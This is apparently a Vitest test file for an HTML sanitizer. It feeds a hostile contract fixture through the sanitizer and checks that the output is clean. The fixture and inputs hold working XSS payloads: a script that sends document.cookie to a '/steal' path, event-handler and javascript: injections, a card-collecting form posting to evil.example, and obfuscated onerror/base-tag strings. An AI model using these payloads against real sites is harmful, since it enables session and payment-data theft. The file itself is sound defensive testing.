// @vitest-environment jsdom
// DOMPurify needs a full DOM; happy-dom's parser is not one it can clean with.
import { describe, expect, it, vi } from 'vitest'
import { sanitizeHtml } from '@/utils/content/rich-text'

const HOSTILE_CONTRACT = `
<h3>Purchase Agreement</h3>
<p onclick="steal()">Clause <strong>1</strong>: the <em>buyer</em> pays <u>in full</u>.</p>
<script>fetch('/steal?c=' + document.cookie)</script>
<p><a href="javascript:alert(1)">Read the annex</a> and <a href="https://example.org/annex">the real annex</a>.</p>
<img src="/uploads/5ea15ea15ea15ea15ea15ea15ea15ea1.png" alt="seal" onerror="steal()">
<iframe src="https://evil.example/frame"></iframe>
<form action="https://evil.example/collect"><input name="card"><button>Pay</button></form>
<style>body { display: none }</style>
<div style="position:fixed;inset:0;background:#fff">Cover</div>
<svg><script>steal()</script></svg>
<ul><li>Delivery in tons</li></ul>
`

/**
 * Parsing gives a separate document whose scripts do not run, and lets the tests query elements
 * instead of matching markup as text.
 */
function parse(html: string): Document {
  return new DOMParser().parseFromString(html, 'text/html')
}

describe('sanitizeHtml on a hostile contract', () => {
  // Runs once while the tests are being collected. The tests below share the result and merely
  // read it.
  const clean = sanitizeHtml(HOSTILE_CONTRACT)
  const doc = parse(clean)

  it('drops scripts, frames, forms, styles and SVG', () => {
    for (const tag of ['script', 'iframe', 'form', 'input', 'button', 'style', 'svg']) {
      // The second argument names the tag in the failure message, since the loop checks seven of
      // them in one test.
      expect(doc.querySelector(tag), tag).toBeNull()
    }
    expect(clean).not.toContain('steal')
    expect(clean).not.toContain('evil.example')
  })

  it('drops event handler attributes, styles that place a box and javascript: addresses', () => {
    const attributes = [...doc.querySelectorAll('*')].flatMap((element) => [...element.attributes].map((attribute) => attribute.name))
    expect(attributes.filter((name) => name.startsWith('on'))).toEqual([])
    expect(doc.querySelector('div')?.getAttribute('style')).toBe('background-color: rgb(255, 255, 255)')
    expect(clean.toLowerCase()).not.toContain('javascript:')
  })

  it('keeps the text, its formatting, real links and pictures', () => {
    expect(doc.querySelector('h3')?.textContent).toBe('Purchase Agreement')
    expect(['strong', 'em', 'u', 'ul', 'li'].map((tag) => doc.querySelector(tag)?.tagName.toLowerCase())).toEqual(['strong', 'em', 'u', 'ul', 'li'])
    expect([...doc.querySelectorAll('a')].map((link) => [link.textContent, link.getAttribute('href')])).toEqual([
      ['Read the annex', null],
      ['the real annex', 'https://example.org/annex'],
    ])
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('/uploads/5ea15ea15ea15ea15ea15ea15ea15ea1.png')
    expect(doc.body.textContent).toContain('Cover')
  })

  it.each([null, undefined, ''])('gives the empty text for %s', (html) => {
    expect(sanitizeHtml(html)).toBe('')
  })
})

describe('sanitizeHtml and the page policy', () => {
  it('hands the parser no event handler name and no base, since parsing one is a policy violation even in a detached document', () => {
    const parsed: string[] = []
    const original = DOMParser.prototype.parseFromString
    const spy = vi.spyOn(DOMParser.prototype, 'parseFromString').mockImplementation(function (this: DOMParser, html: string, type: DOMParserSupportedType) {
      parsed.push(html)
      return original.call(this, html, type)
    })
    try {
      sanitizeHtml('<img src=x onerror=alert(1)><b\tONCLICK=a() title="x"onmouseover=b()>x</b><svg/onload=c()><a href="#"\fOnFocus=d()>y</a><base href=//0><BASE/href=//1>')
    } finally {
      spy.mockRestore()
    }
    expect(parsed.join('')).not.toMatch(/[\s/"']on[a-z]/i)
    expect(parsed.join('')).not.toMatch(/<base[\s/>]/i)
  })

  it('keeps every "on" and "<base" of the text and of kept values', () => {
    const clean = sanitizeHtml(`<p title="On air 'online' <base >">Go online, carry on, "One" /one/ ON NOW</p><a href="https://example.org/ on">x</a><base href=//0>after`)
    const doc = parse(clean)
    expect(doc.querySelector('p')?.textContent).toBe(`Go online, carry on, "One" /one/ ON NOW`)
    expect(doc.querySelector('p')?.getAttribute('title')).toBe("On air 'online' <base >")
    expect(clean.endsWith('>after')).toBe(true)
    expect(doc.querySelector('a')?.getAttribute('href')).toBe('https://example.org/ on')
  })

  it('drops the stand-in characters a body brings itself', () => {
    expect(sanitizeHtml('<p>a\ufdd0b\ufdd1c\ufdd2d\ufdd3</p>')).toBe('<p>abcd</p>')
  })
})

describe('sanitizeHtml on a reply of the wrong type', () => {
  // A broken backend may send a number or an object where the body's HTML belongs.
  it.each([[12345], [{ html: '<p>x</p>' }], [['<p>x</p>']], [true]])('shows nothing for %j', (body) => {
    expect(sanitizeHtml(body as unknown as string)).toBe('')
  })
})
